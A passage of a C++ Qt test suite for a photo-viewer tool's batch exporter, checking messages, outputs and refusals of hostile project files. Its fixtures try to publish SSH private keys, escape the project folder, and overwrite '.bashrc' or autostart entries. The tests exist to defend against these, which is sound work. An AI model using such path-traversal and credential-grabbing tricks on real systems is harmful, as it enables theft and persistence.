    if (!process.waitForFinished(120000) || process.exitStatus() != QProcess::NormalExit)
        return -1;
    out = QString::fromUtf8(process.readAllStandardOutput());
    err = QString::fromUtf8(process.readAllStandardError());
    return process.exitCode();
}

QProcessEnvironment TestBatchExport::toolEnvironment(const QString &home) const
{
    QProcessEnvironment env = headlessEnvironment(home);
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
    return env;
}

QProcessEnvironment TestBatchExport::headlessEnvironment(const QString &home) const
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    for (const char *variable : {"QT_QPA_PLATFORM", "DISPLAY", "WAYLAND_DISPLAY"})
        env.remove(QLatin1String(variable));
    env.insert(QStringLiteral("HOME"), home);
    env.insert(QStringLiteral("XDG_CONFIG_HOME"), home + QStringLiteral("/config"));
    env.insert(QStringLiteral("XDG_DATA_HOME"), home + QStringLiteral("/data"));
    env.insert(QStringLiteral("XDG_CACHE_HOME"), home + QStringLiteral("/cache"));
    return env;
}

void TestBatchExport::executableRunsWithoutDisplay_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("outText");     // its beginning; "@" stands for the working folder
    QTest::addColumn<QString>("errText");     // the same
    QTest::addColumn<QStringList>("written"); // files of the output, relative to the working folder

    QTest::newRow("project") << QStringList{QStringLiteral("-x"), QStringLiteral("images/object.rtvx")} << 0
                             << "images/object.rtvx: exported (1 output)" << QString()
                             << QStringList{QStringLiteral("images/output/index.html"),
                                            QStringLiteral("images/output/object.xml"),
                                            QStringLiteral("images/output/skin.js"),
                                            QStringLiteral("images/output/rotavista_player.js"),
                                            QStringLiteral("images/output/images/img_0_0_2.png")};
    QTest::newRow("output folder not writable")
        << QStringList{QStringLiteral("-x"), QStringLiteral("imagesblocked/object.rtvx")} << 1 << QString()
        << "imagesblocked/object.rtvx: export failed: output '" << QStringList();
    // An output without images or a configuration file name cannot be written.
    QTest::newRow("output without file name")
        << QStringList{QStringLiteral("-x"), QStringLiteral("good/good.rtvx")} << 1 << QString()
        << "good/good.rtvx: export failed: output '" << QStringList();
    QTest::newRow("broken project") << QStringList{QStringLiteral("-x"), QStringLiteral("broken.rtvx")} << 1
                                    << QString() << "broken.rtvx: export failed: The file 'broken.rtvx' is no project: "
                                    << QStringList();
    // Any input that was not exported fails the run.
    QTest::newRow("nothing to export") << QStringList{QStringLiteral("-x"), QStringLiteral("notes.txt")} << 1
                                       << QString() << "notes.txt: skipped, not a project file\n"
                                       << QStringList();
    QTest::newRow("no such file") << QStringList{QStringLiteral("-x"), QStringLiteral("nothere")} << 1 << QString()
                                  << "nothere: skipped, no such file\n"
                                  << QStringList();
    QTest::newRow("a folder") << QStringList{QStringLiteral("-x"), QStringLiteral("images/")} << 1 << QString()
                              << "images/: skipped, a folder, not a project file\n"
                              << QStringList();
    // What a received project may hold ends with a message, never a crash, a hang or a box.
    QTest::newRow("grid beyond a project")
        << QStringList{QStringLiteral("-x"), QStringLiteral("huge.rtvx")} << 1 << QString()
        << "huge.rtvx: export failed: A grid of 1000000000 columns" << QStringList();
    QTest::newRow("template that never ends")
        << QStringList{QStringLiteral("-x"), QStringLiteral("endless/object.rtvx")} << 1 << QString()
        << "endless/object.rtvx: export failed: output 'output/object.xml': "
           "Template Error: Template script: The script did not finish within 10 seconds."
        << QStringList();
    // Its page would show nothing: the output is not written, and the skin file is named.
    QTest::newRow("missing skin") << QStringList{QStringLiteral("-x"), QStringLiteral("missingskin/object.rtvx")} << 1
                                  << QString()
                                  << "missingskin/object.rtvx: export failed: output 'output/object.xml': "
                                     "The skin file '@/missingskin/mistyped.wzsk' was not found."
                                  << QStringList();
    QTest::newRow("template alert") << QStringList{QStringLiteral("-x"), QStringLiteral("alert/object.rtvx")} << 0
                                    << "alert/object.rtvx: exported (1 output)\n  Check the title\n"
                                    << QString() << QStringList{QStringLiteral("alert/output/index.html")};
    // Written as far as it goes, and named, on a line of its own rather than by the decoder.
    QTest::newRow("damaged photograph") << QStringList{QStringLiteral("-x"), QStringLiteral("damaged/object.rtvx")} << 0
                                        << "damaged/object.rtvx: exported (1 output)\n  An image was written as far "
                                           "as its file could be read: The file is incomplete: it ends before its "
                                           "image data does (@/damaged/img_1.jpg)\n"
                                        << QString()
                                        << QStringList{QStringLiteral("damaged/output/index.html"),
                                                       QStringLiteral("damaged/output/images/img_0_0_1.png")};
    // A received project publishes nothing hidden, and names each folder it publishes.
    QTest::newRow("hidden asset") << QStringList{QStringLiteral("-x"), QStringLiteral("home/object.rtvx")} << 1
                                  << QString()
                                  << "home/object.rtvx: export failed: output 'output/object.xml': The asset "
                                     "'@/home/.ssh' was not published: it is hidden or lies in a hidden folder, and "
                                     "you did not choose it. Choose it in the window to use it.\n"
                                  << QStringList();
    QTest::newRow("asset folder") << QStringList{QStringLiteral("-x"), QStringLiteral("documents/object.rtvx")} << 0
                                  << "documents/object.rtvx: exported (1 output)\n  Published the asset folder "
                                     "'@/documents/Documents': 2 files\n"
                                  << QString()
                                  << QStringList{QStringLiteral("documents/output/assets/Documents/tax/2025.txt")};
    QTest::newRow("skin picture beyond the pixels")
        << QStringList{QStringLiteral("-x"), QStringLiteral("bigpicture/object.rtvx")} << 0
        << "bigpicture/object.rtvx: exported (1 output)\n  These files of the skin are too large and were left "
           "out (a picture may hold up to 64 MB and 16.8 megapixels, the pictures of a skin 67.1 megapixels "
           "together): big.png\n"
        << QString() << QStringList{QStringLiteral("bigpicture/output/skin.js")};
}

void TestBatchExport::receivedProjects_data()
{
    QTest::addColumn<QString>("project");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("outText"); // its beginning; "@" stands for the working folder
    QTest::addColumn<QString>("errText"); // the same

    // The project's export fails with the message.
    const auto refused = [](const char *row, const QString &project, const QString &message) {
        QTest::newRow(row) << project << 1 << QString()
                           << QStringLiteral("%1/object.rtvx: export failed: output 'output/object.xml': ").arg(project)
                                  + message;
    };
    const QString outsideTemplate =
        QStringLiteral("The output template '@/outside/secret.txt' was not read: it lies outside '");
    refused("page template elsewhere", QStringLiteral("abstemplate"), outsideTemplate);
    refused("page template above the project", QStringLiteral("uptemplate"), outsideTemplate);
    refused("page template a device", QStringLiteral("devtemplate"),
            QStringLiteral("The output template '/dev/zero' was not read: it lies outside '"));
    refused("page template a pipe", QStringLiteral("fifotemplate"),
            QStringLiteral("The output template '@/fifotemplate/pipe.wzt' was not read: it is not a regular file (a "
                           "pipe, a device or a socket)."));
    refused("own template copying a hidden file", QStringLiteral("keytemplate"),
            QStringLiteral("The file '@/keytemplate/.ssh/id_rsa' was not read: it is hidden or lies in a hidden "
                           "folder, and you did not choose it."));
    refused("hidden photograph", QStringLiteral("hiddenphoto"),
            QStringLiteral("1 photograph is hidden or lies in a hidden folder, and you did not choose it: "
                           "'@/hiddenphoto/.hidden/h.jpg'. Add it to the project again to publish it."));
    QTest::newRow("photographs from elsewhere")
        << "elsewhere" << 0
        << "elsewhere/object.rtvx: exported (1 output)\n  Published 2 photographs from outside the project folder "
           "'@/elsewhere': '@/outside/private-photo.jpg', '@/outside/absolute.jpg'\n"
        << QString();
    refused("asset a pipe", QStringLiteral("pipeasset"),
            QStringLiteral("The asset '@/pipeasset/pipe' was not published: it is not a regular file (a pipe, a "
                           "device or a socket)."));
    // A crop or offsets that leave nothing of some photographs as they are exported: each such
    // frame is named, and nothing is said to be exported.
    // Each named, in the counted form of English.
    const auto besideImages = [](const char *project, const QStringList &images) {
        QStringList named;
        for (const QString &image : images)
            named << QStringLiteral("'@/%1/%2'").arg(QLatin1String(project), image);
        return (images.size() == 1
                    ? QStringLiteral("lies wholly beside 1 image as it is exported (by its size, Rotate Images and its "
                                     "offsets), which leaves nothing of it: %1. Move the crop onto it in the Crop "
                                     "panel, or switch it off.")
                    : QStringLiteral("lies wholly beside %2 images as they are exported (by their size, Rotate Images "
                                     "and their offsets), which leaves nothing of them: %1. Move the crop onto them in "
                                     "the Crop panel, or switch it off.")
                          .arg(QStringLiteral("%1"), QString::number(images.size())))
            .arg(named.join(QStringLiteral(", ")));
    };
    const QStringList all{QStringLiteral("img_0.jpg"), QStringLiteral("img_1.jpg"), QStringLiteral("img_2.jpg")};
    refused("crop below the photographs", QStringLiteral("cropbelow"),
            QStringLiteral("The crop at 0, 100 of 40 x 30 pixels ") + besideImages("cropbelow", all));
    refused("crop beside the photographs turned", QStringLiteral("cropturned"),
            QStringLiteral("The crop at 90, 0 of 20 x 20 pixels ") + besideImages("cropturned", all));
    refused("crop beside a photograph its offset moves", QStringLiteral("cropoffset"),
            QStringLiteral("The crop at 0, 0 of 60 x 40 pixels ")
                + besideImages("cropoffset", {QStringLiteral("img_1.jpg")}));
    refused("crop beside the smaller photograph", QStringLiteral("cropmixed"),
            QStringLiteral("The crop at 70, 50 of 40 x 20 pixels ")
                + besideImages("cropmixed", {QStringLiteral("img_2.jpg")}));
    refused("offsets moving a photograph out", QStringLiteral("offsetout"),
            QStringLiteral("The offsets move 1 image wholly out of the picture, which leaves nothing of it: "
                           "'@/offsetout/img_2.jpg'. Change its offset in the Transformation panel, or switch the "
                           "offsets off."));
    // A page that would show nothing where the animation stands is not said to be exported.
    refused("skin without its animation", QStringLiteral("missinglottie"),
            QStringLiteral("These Lottie elements of the skin have no animation, as their file is missing from the "
                           "skin; the page would show nothing there. Choose their animation file again in the skin "
                           "editor: 'spinner'"));
    QTest::newRow("translations beyond the languages")
        << "languages" << 0
        << "languages/object.rtvx: exported (1 output)\n  The translations in '@/languages/translations' were left "
           "out: the folder holds more than 200 translation files.\n"
        << QString();
}

// What a received project names is read from its own folder or the program's, never from a
// device, a pipe or a hidden file; each refusal ends the export with a message, soon.
void TestBatchExport::receivedProjects()
{
    QFETCH(QString, project);
    QFETCH(int, exitCode);
    QFETCH(QString, outText);
    QFETCH(QString, errText);
    QTemporaryDir home;
    QString out;
    QString err;
    run({QStringLiteral("-x"), project + QStringLiteral("/object.rtvx")}, home.path(), exitCode, out, err);
    if (QTest::currentTestFailed())
        return;
    outText.replace(u'@', m_dir.path());
    errText.replace(u'@', m_dir.path());
    QVERIFY2(beginsAsExpected(out, outText), qPrintable(out));
    QVERIFY2(beginsAsExpected(err, errText), qPrintable(err));
    // Nothing of what was refused reached the output.
    for (const QByteArray &leaked : {QByteArray("someone's secret"), QByteArray("private key")}) {
        QDirIterator files(m_dir.filePath(project + QStringLiteral("/output")), QDir::Files,
                           QDirIterator::Subdirectories);
        while (files.hasNext()) {
            QFile file(files.next());
            QVERIFY(file.open(QIODevice::ReadOnly));
            QVERIFY2(!file.readAll().contains(leaked), qPrintable(file.fileName()));
        }
    }
}

void TestBatchExport::receivedProjectsReachNothingElse_data()
{
    QTest::addColumn<QString>("project");
    QTest::addColumn<QStringList>("options"); // "@" stands for the working folder
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("said");          // a part of what the program wrote, "@" for the working folder
    QTest::addColumn<QStringList>("untouched"); // files as they were (or still missing), relative

    const QString outsideOutput =
        QStringLiteral("was not written: it lies outside '@/%1' and outside the folders you chose for outputs.");
    const QString allowHint = QStringLiteral("The output folder '@/%1' was not written");
    QTest::newRow("page over a file elsewhere")
        << "r_bashrc" << QStringList() << 1 << outsideOutput.arg(QStringLiteral("r_bashrc"))
        << QStringList{QStringLiteral("outside/home/.bashrc")};
    QTest::newRow("page as an autostart entry")
        << "r_autostart" << QStringList() << 1 << allowHint.arg(QStringLiteral("outside/home/.config/autostart"))
        << QStringList{QStringLiteral("outside/home/.config")};
    QTest::newRow("player file elsewhere")
        << "r_player" << QStringList() << 1 << outsideOutput.arg(QStringLiteral("r_player"))
        << QStringList{QStringLiteral("outside/home/player.xml")};
    QTest::newRow("page in a hidden folder of its own")
        << "r_hiddenpage" << QStringList() << 1
        << QStringLiteral("was not written: it is hidden or lies in a hidden folder.")
        << QStringList{QStringLiteral("r_hiddenpage/.config")};
    QTest::newRow("output folder allowed on the command line")
        << "r_allowed" << QStringList{QStringLiteral("--allow-output"), QStringLiteral("@/outside/site")} << 0
        << QStringLiteral("r_allowed/object.rtvx: exported (1 output)") << QStringList();
    QTest::newRow("page template copying from the output's folder")
        << "r_readsoutput" << QStringList{QStringLiteral("--allow-output=@/outside/site2")} << 1
        << QStringLiteral("The file '@/outside/site2/secret.txt' was not read: it lies outside")
        << QStringList{QStringLiteral("outside/site2/s.txt"), QStringLiteral("outside/site2/index.html")};
    const QString notPublished = QStringLiteral("The file '%1' was not published: ");
    QTest::newRow("hotspot document above the project")
        << "r_pdfabove" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_pdfabove/../outside/secret.pdf"))
        << QStringList();
    QTest::newRow("hotspot document by its absolute path")
        << "r_pdfabsolute" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/outside/secret.pdf"))
        << QStringList();
    QTest::newRow("hotspot document in a hidden folder")
        << "r_pdfhidden" << QStringList() << 1
        << notPublished.arg(QStringLiteral("@/r_pdfhidden/.private/secret.pdf"))
               + QStringLiteral("it is hidden or lies in a hidden folder")
        << QStringList();
    QTest::newRow("hotspot picture a private key")
        << "r_keypicture" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_keypicture/.ssh/id_rsa.png"))
        << QStringList();
    QTest::newRow("hotspot document through a link out")
        << "r_pdflinked" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_pdflinked/docs/secret.pdf"))
        << QStringList();
    QTest::newRow("hotspot picture a pipe")
        << "r_pipepicture" << QStringList() << 1
        << notPublished.arg(QStringLiteral("@/r_pipepicture/pipe.png")) + QStringLiteral("it is not a regular file")
        << QStringList();
    QTest::newRow("translated document elsewhere")
        << "r_translated" << QStringList() << 1
        << notPublished.arg(QStringLiteral("@/r_translated/../outside/secret.pdf")) << QStringList();
    QTest::newRow("skin in a hidden folder")
        << "r_hiddenskin" << QStringList() << 1
        << QStringLiteral("The skin file '@/r_hiddenskin/.skins/s.wzsk' could not be read: it is hidden or lies in "
                          "a hidden folder.")
        << QStringList();
    QTest::newRow("skin elsewhere") << "r_skinelsewhere" << QStringList() << 1
                                    << QStringLiteral(
                                           "The skin file '@/outside/s.wzsk' could not be read: it lies outside")
                                    << QStringList();
    QTest::newRow("skin of its own") << "r_ownskin" << QStringList() << 0
                                     << QStringLiteral("r_ownskin/object.rtvx: exported (1 output)") << QStringList();
    QTest::newRow("player configuration under a hidden name")
        << "r_htaccess" << QStringList() << 1
        << QStringLiteral("The file '@/r_htaccess/output/.htaccess' was not written: it is hidden or lies in a "
                          "hidden folder.")
        << QStringList{QStringLiteral("r_htaccess/output/.htaccess")};
    QTest::newRow("player configuration over a hidden file of an allowed folder")
        << "r_bashrcxml" << QStringList{QStringLiteral("--allow-output"), QStringLiteral("@/outside/home")} << 1
        << QStringLiteral("The file '@/outside/home/.bashrc' was not written: it is hidden or lies in a hidden "
                          "folder.")
        << QStringList{QStringLiteral("outside/home/.bashrc")};
    const QString secondName = QStringLiteral("' was not published: it has more than one name (a hard link)");
    QTest::newRow("hotspot document a second name of a file elsewhere")
        << "r_hardpdf" << QStringList() << 1 << QStringLiteral("@/r_hardpdf/docs/manual.pdf") + secondName
        << QStringList();
    QTest::newRow("hotspot picture a second name of a file elsewhere")
        << "r_hardpicture" << QStringList() << 1 << QStringLiteral("@/r_hardpicture/badge.png") + secondName
        << QStringList();
    QTest::newRow("asset a second name of a file elsewhere")
        << "r_hardasset" << QStringList() << 1 << QStringLiteral("The asset '@/r_hardasset/notes.txt") + secondName
        << QStringList();
    // A photograph keeps its own rule: published, and named.
    QTest::newRow("photograph a second name of a file elsewhere")
        << "r_hardphoto" << QStringList() << 0
        << QStringLiteral("Published 1 photograph that has other names (hard links), which may lie outside the "
                          "project folder")
        << QStringList();
    QTest::newRow("hotspot document a folder")
        << "r_pdffolder" << QStringList() << 1
        << QStringLiteral("The file '@/r_pdffolder/docs' was not published: it is not a regular file") << QStringList();
    QTest::newRow("translations from a folder elsewhere")
        << "r_translationsaway" << QStringList() << 0
        << QStringLiteral("The translations folder '@/outside/translations' was not read: it lies outside")
        << QStringList();
}

// What a received project names is written and read only in its own folder, the program's, or
// where the user allowed it: nothing of the user's elsewhere is replaced or published, and what
// the project file says cannot allow it.
void TestBatchExport::receivedProjectsReachNothingElse()
{
    QFETCH(QString, project);
    QFETCH(QStringList, options);
    QFETCH(int, exitCode);
    QFETCH(QString, said);
    QFETCH(QStringList, untouched);
    QMap<QString, QByteArray> before;
    for (const QString &file : std::as_const(untouched))
        before.insert(file, Hostile::readFile(m_dir.filePath(file)));
    QStringList arguments;
    for (const QString &option : std::as_const(options))
        arguments << QString(option).replace(u'@', m_dir.path());
    QTemporaryDir home;
    QString out;
    QString err;
    run(arguments + QStringList{QStringLiteral("-x"), project + QStringLiteral("/object.rtvx")}, home.path(), exitCode,
        out, err);
    if (QTest::currentTestFailed())
        return;
    said.replace(u'@', m_dir.path());
    QVERIFY2((out + err).contains(said), qPrintable(out + err));
    for (auto it = before.cbegin(); it != before.cend(); ++it) {
        QCOMPARE(Hostile::readFile(m_dir.filePath(it.key())), it.value());
        QCOMPARE(QFileInfo::exists(m_dir.filePath(it.key())), !it.value().isEmpty());
    }
    for (const QString &folder : {project + QStringLiteral("/output"), QStringLiteral("outside/site")}) {
        QDirIterator files(m_dir.filePath(folder), QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
        while (files.hasNext()) {
            const QString file = files.next();
            for (const QByteArray &leaked : {QByteArray("someone's secret"), QByteArray("private key")})
                QVERIFY2(!Hostile::readFile(file).contains(leaked), qPrintable(file));
        }
    }
}

void TestBatchExport::executableRunsWithoutDisplay()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, outText);
    QFETCH(QString, errText);
    QFETCH(QStringList, written);

    QDir(m_dir.filePath(QStringLiteral("images/output"))).removeRecursively();
    QTemporaryDir home;
    QString out;
    QString err;
    run(arguments, home.path(), exitCode, out, err);
    if (QTest::currentTestFailed())
        return;
    QCOMPARE(out.isEmpty(), outText.isEmpty());
    outText.replace(u'@', m_dir.path());
    QVERIFY2(out.startsWith(outText), qPrintable(out));
    // Only what the user needs: no messages of Qt or of the program's start.
    errText.replace(u'@', m_dir.path());
    QVERIFY2(beginsAsExpected(err, errText), qPrintable(err));
    for (const QString &file : written)
        QVERIFY2(QFileInfo(m_dir.filePath(file)).size() > 0, qPrintable(file));

    // The first start installed the built-in content and noted its build.
    const QSettings settings(home.path() + QStringLiteral("/config/TallowmereSoftware/Rotavista.conf"),
                             QSettings::IniFormat);
    QCOMPARE(settings.value("install/version").toString(), QStringLiteral("20533"));
    QVERIFY(QDir(home.path() + QStringLiteral("/data/TallowmereSoftware/Rotavista4/Skins")).exists());
}

// The program itself writes every output of its built-in templates, and each opens as its users
// open it: the page's files are there, the package passes unzip's test and holds the player.
void TestBatchExport::everyBuiltInTemplate_data()
{
    QTest::addColumn<QString>("project");
    QTest::addColumn<QString>("package"); // relative to the work folder; empty for a page
    QTest::newRow("page") << "images" << QString();
    QTest::newRow("package") << "package"
                             << "package/output/page.wzpkg";
    QTest::newRow("package beside a planted link") << "linkedpackage"
                                                   << "linkedpackage/output/page.wzpkg";
}

void TestBatchExport::everyBuiltInTemplate()
{
    QFETCH(QString, project);
    QFETCH(QString, package);
    const QString unzip = QStandardPaths::findExecutable(QStringLiteral("unzip"));
    QVERIFY2(!unzip.isEmpty(), "unzip is installed by scripts/install-deps.sh");
    const auto workFolder = [this] {
        return QDir(m_dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    };
    const QStringList before = workFolder();
    QTemporaryDir home;
    QString out;
    QString err;
    run({QStringLiteral("-x"), project + QStringLiteral("/object.rtvx")}, home.path(), 0, out, err);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2(out.startsWith(project + QStringLiteral("/object.rtvx: exported (1 output)\n")), qPrintable(out));
    QVERIFY2(err.isEmpty(), qPrintable(err));
    // Nothing appeared beside the projects: no archive under a name of its own.
    QCOMPARE(workFolder(), before);
    QCOMPARE(readFile(m_dir.filePath(QStringLiteral("outside/secret.txt"))), QByteArray("someone's secret"));

    const QStringList player{QStringLiteral("index.html"), QStringLiteral("object.xml"), QStringLiteral("skin.js"),
                             QStringLiteral("rotavista_player.js"), QStringLiteral("images/img_0_0_2.png")};
    if (package.isEmpty()) {
        for (const QString &file : player)
            QVERIFY2(QFileInfo(m_dir.filePath(project + QStringLiteral("/output/") + file)).size() > 0,
                     qPrintable(file));
        return;
    }
    const QString written = m_dir.filePath(package);
    QVERIFY(QFileInfo(written).isFile() && !QFileInfo(written).isSymLink());
    QCOMPARE(unfinishedSaves(written), QStringList());
    QProcess test;
    test.start(unzip, {QStringLiteral("-t"), written});
    QVERIFY(test.waitForFinished(60000));
    QVERIFY2(test.exitCode() == 0, test.readAll().constData());
    QProcess list;
    list.start(unzip, {QStringLiteral("-Z1"), written});
    QVERIFY(list.waitForFinished(60000));
    const QStringList entries = QString::fromUtf8(list.readAllStandardOutput()).split(u'\n', Qt::SkipEmptyParts);
    QCOMPARE(entries.first(), QStringLiteral("index.html"));
    for (const QString &file : player)
        QVERIFY2(entries.contains(file), qPrintable(file));
}

void TestBatchExport::debugOptionWritesLogFile()
{
    QTemporaryDir home;
    QTemporaryDir work;
    QProcess process;
    process.setProcessEnvironment(headlessEnvironment(home.path()));
    process.setWorkingDirectory(work.path());
    const QString project = m_dir.filePath(QStringLiteral("good/good.rtvx"));
    process.start(QStringLiteral(RTV_EXECUTABLE), {QStringLiteral("--debug"), QStringLiteral("-x"), project});
    QVERIFY(process.waitForFinished(120000));
    QFile log(work.filePath(QStringLiteral("rotavista.log")));
    QVERIFY(log.open(QIODevice::ReadOnly | QIODevice::Text));
    const QString text = QString::fromUtf8(log.readAll());
    QVERIFY2(text.contains(QStringLiteral("Debug: \"arg -x\"\n")), qPrintable(text));
    QVERIFY2(text.contains(QStringLiteral("Debug: \"Export All: ") + project + QStringLiteral("\"\n")),
             qPrintable(text));
    QVERIFY(!text.contains(QStringLiteral("arg --debug"))); // the log starts after the option word
}

// Help, the version and a batch run without files are answered on the terminal, at once and
// without a display.
void TestBatchExport::answersWithoutDisplay_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("outText"); // its beginning
    QTest::addColumn<QString>("errText"); // its beginning

    QTest::newRow("help") << QStringList{QStringLiteral("--help")} << 0 << "Usage: rotavista [options] [file...]\n"
                          << QString();
    QTest::newRow("help after a file") << QStringList{QStringLiteral("a.rtvx"), QStringLiteral("--help")} << 0
                                       << "Usage: rotavista" << QString();
    QTest::newRow("version") << QStringList{QStringLiteral("--version")} << 0 << "Rotavista 4.0beta\n" << QString();
    QTest::newRow("batch without files") << QStringList{QStringLiteral("-x")} << 2 << QString()
                                         << "-x needs at least one project file.\n\nUsage: rotavista";
    QTest::newRow("short help") << QStringList{QStringLiteral("-h")} << 0
                                << QStringLiteral("Usage: rotavista [options] [file...]\n") << QString();
    QTest::newRow("short version") << QStringList{QStringLiteral("-v")} << 0 << QStringLiteral("Rotavista 4.0beta\n")
                                   << QString();
    QTest::newRow("Qt's options before") << QStringList{QStringLiteral("-style"), QStringLiteral("fusion"),
                                                        QStringLiteral("--version")}
                                         << 0 << QStringLiteral("Rotavista 4.0beta\n") << QString();
    QTest::newRow("unknown option") << QStringList{QStringLiteral("--bogus"), QStringLiteral("a.rtvx")} << 2
                                    << QString() << "Unknown option: --bogus\n\nUsage: rotavista";
    QTest::newRow("folder to allow missing")
        << QStringList{QStringLiteral("-x"), QStringLiteral("a.rtvx"), QStringLiteral("--allow-output")} << 2
        << QString() << "This option needs a folder: --allow-output\n\nUsage: rotavista";
    QTest::newRow("option that begins like -x") << QStringList{QStringLiteral("-xyz"), QStringLiteral("a.rtvx")} << 2
                                                << QString() << "Unknown option: -xyz\n\nUsage: rotavista";
    // The window needs a display: said, with the way to work without one.
    QTest::newRow("window") << QStringList() << 3 << QString() << "No display found";
    QTest::newRow("window with a project")
        << QStringList{QStringLiteral("a.rtvx")} << 3 << QString() << QStringLiteral("No display found");
}

void TestBatchExport::answersWithoutDisplay()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, outText);
    QFETCH(QString, errText);
    QTemporaryDir home;
    QString out;
    QString err;
    run(arguments, home.path(), exitCode, out, err);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2(beginsAsExpected(out, outText), qPrintable(out));
    QVERIFY2(beginsAsExpected(err, errText), qPrintable(err));
    // Answered before anything is set up: nothing was installed.
    QVERIFY(!QDir(home.path() + QStringLiteral("/data")).exists());
    if (exitCode == 3)
        QVERIFY2(err.contains(QStringLiteral("rotavista -x project.rtvx")), qPrintable(err));
}

// A display that is named but not served (a stale remote session, cron, a Wayland session
// without Qt's Wayland platform): batch mode needs none and runs offscreen, whatever platform
// was chosen; the window says so and how to work without it, instead of Qt's abort.
void TestBatchExport::displayThatDoesNotAnswer_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QStringList>("variables"); // "@" stands for an X11 display nobody serves
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("outText"); // its beginning
    QTest::addColumn<QString>("errText"); // its beginning; "@" as above

    const QStringList batch{QStringLiteral("-x"), QStringLiteral("images/object.rtvx")};
    const QStringList window{QStringLiteral("images/object.rtvx")};
    const QStringList x11{QStringLiteral("DISPLAY=@")};
    const QStringList wayland{QStringLiteral("WAYLAND_DISPLAY=wayland-silent")};
    const QString exported = QStringLiteral("images/object.rtvx: exported (1 output)\n");
    QTest::newRow("batch") << batch << x11 << 0 << exported << QString();
    QTest::newRow("window") << window << x11 << 3 << QString()
                            << "No display found: the X11 display @ (DISPLAY) cannot be reached.\n"
                               "Start Rotavista on a desktop, or export projects without a window:\n"
                               "  rotavista -x project.rtvx...\n";
    QTest::newRow("batch with X11 chosen")
        << QStringList{QStringLiteral("-platform"), QStringLiteral("xcb")} + batch << x11 << 0 << exported << QString();
    QTest::newRow("batch on Wayland") << batch << wayland << 0 << exported << QString();
    QTest::newRow("window on Wayland") << window << wayland << 3 << QString()
                                       << "No display found: the Wayland display wayland-silent (WAYLAND_DISPLAY) ";
}

void TestBatchExport::displayThatDoesNotAnswer()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, variables);
    QFETCH(int, exitCode);
    QFETCH(QString, outText);
    QFETCH(QString, errText);
    const QString display = unservedX11Display();
    QVERIFY(!display.isEmpty());
    variables.replaceInStrings(QStringLiteral("@"), display);
    QDir(m_dir.filePath(QStringLiteral("images/output"))).removeRecursively();
    QTemporaryDir home;
    QString out;
    QString err;
    run(arguments, home.path(), exitCode, out, err, variables);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2(beginsAsExpected(out, outText), qPrintable(out));
    QVERIFY2(beginsAsExpected(err, errText.replace(u'@', display)), qPrintable(err));
    if (exitCode == 3)
        QVERIFY2(err.endsWith(QStringLiteral(".\nStart Rotavista on a desktop, or export projects without a window:\n"
                                             "  rotavista -x project.rtvx...\n")),
                 qPrintable(err));
    QCOMPARE(QFile::exists(m_dir.filePath(QStringLiteral("images/output/index.html"))), exitCode == 0);
}

// Outputs kept under version control change only where the project did: each run writes the
// player's configuration byte for byte as the one before, attributes in the order of their names.
void TestBatchExport::configurationIsTheSameEachRun()
{
    QByteArrayList written;
    for (int pass = 0; pass < 2; ++pass) {
        QDir(m_dir.filePath(QStringLiteral("images/output"))).removeRecursively();
        QTemporaryDir home;
        QString out;
        QString err;
        run({QStringLiteral("-x"), QStringLiteral("images/object.rtvx")}, home.path(), 0, out, err);
        if (QTest::currentTestFailed())
            return;
        QFile configuration(m_dir.filePath(QStringLiteral("images/output/object.xml")));
        QVERIFY(configuration.open(QIODevice::ReadOnly));
        written << configuration.readAll();
    }
    QCOMPARE(written.at(1), written.at(0));
    const QString text = QString::fromUtf8(written.first());
    const qsizetype input = text.indexOf(QStringLiteral("<input "));
    QVERIFY(input > 0);
    QStringList names;
    static const QRegularExpression attribute(QStringLiteral(" ([a-z]+)=\"[^\"]*\""));
    for (const QRegularExpressionMatch &match :
         attribute.globalMatch(text.mid(input, text.indexOf(QLatin1Char('>'), input) - input)))
        names << match.captured(1);
    QVERIFY2(names.size() >= 8, qPrintable(names.join(QLatin1Char(' '))));
    QStringList sorted = names;
    sorted.sort();
    QCOMPARE(names, sorted);
}

// Qt ends the run when its platform cannot start: the reason reaches the terminal.
void TestBatchExport::fatalMessageReachesTheTerminal()
{
    QTemporaryDir home;
    QProcess process;
    QProcessEnvironment env = headlessEnvironment(home.path());
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("nosuchplatform"));
    process.setProcessEnvironment(env);
    process.setWorkingDirectory(home.path());
    process.start(QStringLiteral(RTV_EXECUTABLE), QStringList());
    QVERIFY(process.waitForFinished(120000));
    QCOMPARE(process.exitStatus(), QProcess::CrashExit);
    const QString err = QString::fromLocal8Bit(process.readAllStandardError());
    QVERIFY2(err.contains(QStringLiteral("no Qt platform plugin could be initialized")), qPrintable(err));
}

void TestBatchExport::terminalProgress()
{
    QBuffer terminal;
    QVERIFY(terminal.open(QIODevice::WriteOnly));
    {
        WzTerminalProgress progress(&terminal);
        // Nothing before a step starts.
        progress.setLabel(QStringLiteral("a.rtvx"));
        progress.setTitle(QStringLiteral("out/index.html"));
        QCOMPARE(terminal.data(), QByteArray());
        // One line with the output's name, rewritten as the step goes on and the images are counted.
        progress.start();
        progress.setLabel(QStringLiteral("Tile Images"));
        progress.setMaximum(2);
        progress.increment();
        progress.increment();
        progress.setValue(2);
        // Cleared when the step is done, so that the line of the result stands alone.
        progress.finish();
